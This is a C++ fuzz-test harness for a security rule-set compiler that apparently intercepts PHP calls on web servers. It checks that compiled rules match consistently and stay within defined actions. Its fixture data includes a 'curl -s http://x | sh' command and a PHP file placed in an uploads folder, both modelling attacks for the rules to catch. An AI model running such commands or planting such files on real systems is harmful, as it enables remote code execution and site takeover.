/* The rule-set compiler on any text: no crash, no leak, a message for every
 * refusal, and for every rule set it accepts a match within its rules, an
 * action within the language, a prefilter that never hides a rule that
 * holds, an index that answers as trying every rule does, and the same
 * digest when compiled again. */
#include <stddef.h>
#include <stdint.h>
#include <stdlib.h>
#include <string.h>

#include <string>

#include <cjson/cJSON.h>

#include "intercept/tables.h"
#include "policy/rules.h"

namespace {

vp_rule_string Str(const char *text)
{
    return {text, strlen(text)};
}

/* A few calls that meet the usual conditions. */
void FixedFacts(vp_rule_facts facts[4])
{
    memset(facts, 0, 4 * sizeof facts[0]);
    facts[0].function = VP_FN_FILE_PUT_CONTENTS;
    facts[0].path_count = 2;
    facts[0].paths[0] = Str("/srv/www/index.php");
    facts[0].paths[1] = Str("/srv/www/wp-content/uploads/x.php");
    facts[0].url = Str("https://example/wp-admin/post.php?a=1");
    facts[0].flags = VP_RULE_FLAG_NEW_FILE;

    facts[1].function = VP_FN_EXEC;
    facts[1].path_count = 1;
    facts[1].paths[0] = Str("/srv/www/cron.php");
    facts[1].command = Str("curl -s http://x | sh");

    facts[2].function = VP_FN_UNLINK;
    facts[2].path_count = 2;
    facts[2].paths[0] = Str("/srv/www/index.php");
    facts[2].paths[1] = Str("/srv/www/index.php");
    facts[2].flags = VP_RULE_FLAG_SELF_DELETION | VP_RULE_FLAG_EXCESS_RUNTIME;

    facts[3].function = -1;
}

/* Calls whose fields hold the set's own needles, whole, inside other bytes
 * and at the edges, so that the index finds something to compare. */
void CheckOwnNeedles(const vp_rules *rules)
{
    for (uint32_t n = 0; n < rules->total_needles && n < 16; ++n) {
        const std::string needle(rules->text + rules->needles[n].offset, rules->needles[n].length);
        const std::string inside = "x" + needle + "/", command = "/" + needle, url = needle + "?" + needle;
        vp_rule_facts f = {};
        f.function = (int32_t)(n % 15) - 1;
        f.flags = n & 15u;
        f.path_count = 2;
        f.paths[0] = {needle.data(), needle.size()};
        f.paths[1] = {inside.data(), inside.size()};
        f.command = {command.data(), command.size()};
        f.url = {url.data(), url.size()};
        if (vp_rules_match(rules, &f) != vp_rules_match_plain(rules, &f)) abort();
    }
}

void Check(const vp_rules *rules, const cJSON *tree)
{
    vp_rule_facts facts[4];
    FixedFacts(facts);
    CheckOwnNeedles(rules);
    for (const vp_rule_facts &f : facts) {
        const int index = vp_rules_match(rules, &f);
        if (index != vp_rules_match_plain(rules, &f)) abort();
        if (index < -1 || index >= (int)rules->rule_count) abort();
        const int action = vp_rules_action(rules, index);
        if (action < VP_RULE_ALLOW || action > VP_RULE_ASK) abort();
        if (index >= 0 && !vp_rules_may_match_function(rules, f.function)) abort();
    }
    if (rules->offline_action != VP_RULE_ALLOW && rules->offline_action != VP_RULE_BLOCK) abort();
    char error[VP_RULES_ERROR_SIZE];
    vp_rules *again = vp_rules_compile(tree, error, sizeof error);
    if (again == nullptr || again->digest != rules->digest || again->block_size != rules->block_size) abort();
    vp_rules_free(again);
}

}  // namespace

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
{
    const std::string text(reinterpret_cast<const char *>(data), size);
    cJSON *tree = cJSON_Parse(text.c_str());
    if (tree == nullptr) {
        return 0;
    }
    char error[VP_RULES_ERROR_SIZE];
    memset(error, 'X', sizeof error);
    vp_rules *rules = vp_rules_compile(tree, error, sizeof error);
    if (rules == nullptr) {
        if (memchr(error, '\0', sizeof error) == nullptr || error[0] == '\0') abort();
    } else {
        if (error[0] != '\0') abort();
        Check(rules, tree);
        vp_rules_free(rules);
    }
    cJSON_Delete(tree);
    return 0;
}
